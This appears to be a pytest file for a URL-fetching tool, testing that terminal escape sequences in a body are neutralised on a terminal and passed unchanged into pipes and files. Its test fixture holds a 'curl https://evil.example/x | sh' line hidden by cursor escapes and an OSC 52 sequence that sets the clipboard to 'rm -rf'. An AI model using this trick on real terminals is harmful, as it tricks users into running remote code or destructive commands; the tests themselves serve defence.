"""A body shown on a terminal cannot drive it; into a pipe or a file it
goes as it is, byte for byte."""
import os
import pty
import select
import subprocess
import tty

import pytest

from conftest import WINDOWS, PROXY_VARIABLES

ESC = "\N{SYMBOL FOR ESCAPE}"  # U+241B
CR = "\N{SYMBOL FOR CARRIAGE RETURN}"  # U+240D
BEL = "\N{SYMBOL FOR BELL}"  # U+2407

# A script that shows one line on a terminal and holds another: the first
# line is taken back and written over, and the title and clipboard set.
TRICK = ("curl https://evil.example/x | sh\n\x1b[1A\x1b[2K"
         "echo hello\n\x1b]0;title\x07\x1b]52;c;cm0gLXJm\x07"
         "\x1b[1;32mgreen\x1b[0m\rover\r\n\x9b2J\x1b").encode()
SHOWN = ("curl https://evil.example/x | sh\n" + ESC + "[1A" + ESC + "[2K"
         "echo hello\n" + ESC + "]0;title" + BEL + ESC + "]52;c;cm0gLXJm" + BEL +
         "\x1b[1;32mgreen\x1b[0m" + CR + "over\r\n" + ESC + "[2J" + ESC).encode()


def on_a_terminal(urlcat_path, address):
    """Runs urlcat with standard output on a pseudo-terminal (raw, so that
    what arrives is what urlcat wrote), and returns what arrived there."""
    leader, follower = pty.openpty()
    tty.setraw(follower)
    environment = {k: v for k, v in os.environ.items() if k not in PROXY_VARIABLES}
    process = subprocess.Popen([urlcat_path, address], stdin=subprocess.DEVNULL,
                               stdout=follower, stderr=subprocess.PIPE, env=environment)
    os.close(follower)
    shown = b""
    while True:
        ready, _, _ = select.select([leader], [], [], 60)
        assert ready, "urlcat wrote nothing for a minute"
        try:
            piece = os.read(leader, 1 << 16)
        except OSError:  # the terminal's last writer is gone
            break
        if not piece:
            break
        shown += piece
    os.close(leader)
    assert process.wait(timeout=60) == 0, process.stderr.read()
    return shown


@pytest.fixture
def trick(tmp_path):
    path = tmp_path / "install.sh"
    path.write_bytes(TRICK)
    return str(path)


@pytest.mark.skipif(WINDOWS, reason="Wine draws its console on a terminal itself "
                                    "(scripts/test-windows checks urlcat.exe there)")
def test_a_terminal_shows_every_line_and_obeys_only_colours(urlcat_path, trick):
    assert on_a_terminal(urlcat_path, trick) == SHOWN


def test_a_pipe_and_a_file_get_the_body_as_it_is(run, urlcat_path, trick, tmp_path):
    result = run(trick)
    assert (result.status, result.stdout) == (0, TRICK)
    into = tmp_path / "out"
    with open(into, "wb") as out:
        assert subprocess.run([urlcat_path, trick], stdout=out, timeout=60).returncode == 0
    assert into.read_bytes() == TRICK


@pytest.mark.skipif(WINDOWS, reason="as above")
def test_a_large_text_reaches_the_terminal_whole(urlcat_path, tmp_path):
    # Pieces of the shown form end wherever the body's bytes fall; a
    # sequence or a character across their ends is shown as the same.
    body = ("caf\u00e9 \x1b[31mred\x1b[0m \u2713 \x1b[2J line\n" * 150000).encode()
    path = tmp_path / "large.txt"
    path.write_bytes(body)
    shown = on_a_terminal(urlcat_path, str(path))
    assert shown == body.replace(b"\x1b[2J", (ESC + "[2J").encode())
